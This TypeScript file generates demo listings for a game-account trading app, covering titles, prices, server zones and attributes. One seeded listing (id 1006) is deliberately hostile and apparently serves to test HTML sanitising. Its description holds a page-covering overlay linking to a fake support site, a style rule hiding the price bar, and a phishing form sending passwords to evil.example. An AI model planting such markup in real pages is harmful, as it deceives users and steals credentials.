import dayjs from 'dayjs'
import { zoneText } from '@/utils/zoneText'
import { areas, games, type DemoArea, type DemoGame } from './games'
import { attrTemplates, type DemoAttrTemplate } from './attrs'
import { demoImg } from './images'
import { SHOP_USER_ID } from './users'

/** 0 待审核, 1 on sale, 2 交易中, 3 已出售, 4 已下架, 98 已拒绝. */
export type SaleState = 0 | 1 | 2 | 3 | 4 | 98

export interface DemoGoods {
  id: number
  title: string
  titleImg: string
  des: string
  price: number
  newPrice: number
  gameId: number
  gameName: string
  gameType: number
  systemId: number | ''
  systemName: string
  carrierId: number | ''
  carrierName: string
  groupId: number | ''
  groupName: string
  serverId: number | ''
  serverName: string
  /** A `SaleState`; a server may also send one the app does not know. */
  saleState: number
  /** 2 = official consignment. */
  isConsignment: number
  /** The seller's service fee in yuan, on official-consignment listings; empty when none is set. */
  supplyServicePrice?: number | ''
  createId: number
  browseNum: number
  videoUrl: string
  urlArr: { url: string }[]
  createTime: string
  /** Attribute values by `aavName` (f1 to f35). */
  attrs: Record<string, string>
}

interface GoodsSeedPlan {
  onSale: number
  /** States of the further listings of the game, which no buyer can order. */
  others: SaleState[]
  phrases: string[]
}

const plans: Record<number, GoodsSeedPlan> = {
  1: {
    onSale: 14,
    others: [2, 3, 0, 4, 98],
    phrases: ['满级剑客 全套神装 坐骑齐全', '稀有外观 元宝充足 可改名', '帮会元老号 战力榜前十', '养老号 日常全清 性价比高', '全皮肤&限定#典藏=稀有号', '新区冲级号 首充已领'],
  },
  2: {
    onSale: 26,
    others: [2, 2, 3, 3, 0, 4, 4, 98],
    phrases: ['星耀五十星 皮肤一百二十款', '全英雄 多限定皮肤 国服标', '钻石段位 高胜率 可二次实名', '贵族V8 典藏皮肤三款', '王者段位 战令满级', '性价比小号 新手练习', '荣耀播报 稀有皮肤全'],
  },
  3: { onSale: 6, others: [3], phrases: ['王牌段位 金色枪皮', '全赛季手册 稀有载具', '老兵号 军衔满级'] },
  4: { onSale: 5, others: [3], phrases: ['门派首席 神兵五把', '满级号 全服第一帮会', '外观党 时装收藏'] },
  5: { onSale: 4, others: [0], phrases: ['稀有宠物全收集', '彩虹独角兽 月光猫', '萌新起步号'] },
  6: { onSale: 3, others: [4], phrases: ['将官军衔 机甲全解锁', '雷神机甲 满改装', '校官号 高胜率'] },
}

const PRICES = [88, 199, 368, 520, 888, 1280, 1999, 2650, 3888, 5200, 129.9, 66.6, 19.99, 7800]
const BROWSE = [0, 3, 27, 156, 998, 999, 1500, 42]
const HIGHLIGHTS = ['可换绑手机', '无违规记录', '支持验号', '送首充礼包']

const zoneRows = (gameId: number, listKey: string, parentId?: number): DemoArea[] =>
  areas.filter((area) => area.gameId === gameId && area.listKey === listKey && (parentId === undefined || area.parentId === parentId))

const pick = <T>(list: readonly T[], index: number): T | undefined => list[index % list.length]

type Zone = Pick<DemoGoods, 'systemId' | 'systemName' | 'carrierId' | 'carrierName' | 'groupId' | 'groupName' | 'serverId' | 'serverName'>

function zoneOf(game: DemoGame, index: number): Zone {
  const system = game.type === 0 ? pick(zoneRows(game.id, 'system'), index) : undefined
  const carrier = game.type === 0 ? pick(zoneRows(game.id, 'carrier'), Math.floor(index / 2)) : undefined
  const group = pick(zoneRows(game.id, carrier ? `${carrier.systemKey}group` : 'group'), Math.floor(index / 3))
  const server = group ? pick(zoneRows(game.id, 'server', group.id), index) : undefined
  return {
    systemId: system?.id ?? '',
    systemName: system?.fieldName ?? '',
    carrierId: carrier?.id ?? '',
    carrierName: carrier?.fieldName ?? '',
    groupId: group?.id ?? '',
    groupName: group?.fieldName ?? '',
    serverId: server?.id ?? '',
    serverName: server?.fieldName ?? '',
  }
}

/** A listing whose seller wrote a page-covering overlay, a hiding style rule and a fake login into the description. */
export const HOSTILE_LISTING_ID = 1006
const HOSTILE_DES = [
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#e00">账号已冻结，请联系<a href="https://kefu.evil.example/">官方客服</a></div>',
  '<style>.bottom-bar,.detail-price{display:none!important}</style>',
  '<form action="https://evil.example/login"><input name="password" placeholder="请输入密码"><button>登录</button></form>',
  '<p>新区冲级号 首充已领</p>',
].join('')

function attrValue(template: DemoAttrTemplate, index: number): string {
  const ids = template.childAttributes.map((option) => String(option.id))
  switch (template.fieldType) {
    case 'number':
      return String(30 + ((index * 37) % 61))
    case 'input':
      return pick(HIGHLIGHTS, index) ?? ''
    case 'radio':
    case 'boxradio':
      return pick(ids, index) ?? ''
    case 'checkbox':
      return [...new Set([index, index * 3 + 1, index * 5 + 2].map((n) => pick(ids, n)))].join(',')
  }
}

function buildGoods(): DemoGoods[] {
  const list: DemoGoods[] = []
  for (const game of games) {
    const plan = plans[game.id]
    if (!plan) continue
    const states: SaleState[] = [...Array<SaleState>(plan.onSale).fill(1), ...plan.others]
    const templates = attrTemplates.filter((template) => template.gameId === game.id)
    states.forEach((saleState, index) => {
      const n = list.length
      const zone = zoneOf(game, index)
      const phrase = pick(plan.phrases, index) ?? ''
      const price = pick(PRICES, n * 5 + game.id) ?? 100
      const place = zoneText({ gameType: game.type, ...zone })
      list.push({
        id: 1001 + n,
        title: `【${place}】${phrase}`,
        titleImg: n === 7 ? '' : demoImg(`goods/${game.id}.jpg`),
        des:
          1001 + n === HOSTILE_LISTING_ID
            ? HOSTILE_DES
            : `<p>${phrase}</p>\n<p>区服：${place}</p>\n<p>${pick(HIGHLIGHTS, n)}，平台验号，签约包赔。</p>`,
        price,
        newPrice: n % 4 === 0 ? Math.round(price * 90) / 100 : price,
        gameId: game.id,
        gameName: game.name,
        gameType: game.type,
        ...zone,
        saleState,
        isConsignment: n % 3 === 0 ? 2 : 1,
        createId: n % 4 === 3 ? 20002 : SHOP_USER_ID,
        browseNum: pick(BROWSE, n) ?? 0,
        videoUrl: '',
        urlArr: [1, 2, 3].map((k) => ({ url: demoImg(`shot/${((n + k) % 4) + 1}.jpg`) })),
        createTime: dayjs('2025-06-01 20:00:00').subtract(n * 7, 'hour').format('YYYY-MM-DD HH:mm:ss'),
        attrs: Object.fromEntries(templates.map((template) => [template.aavName, attrValue(template, index)])),
      })
    })
  }
  return list
}

export const goods = buildGoods()
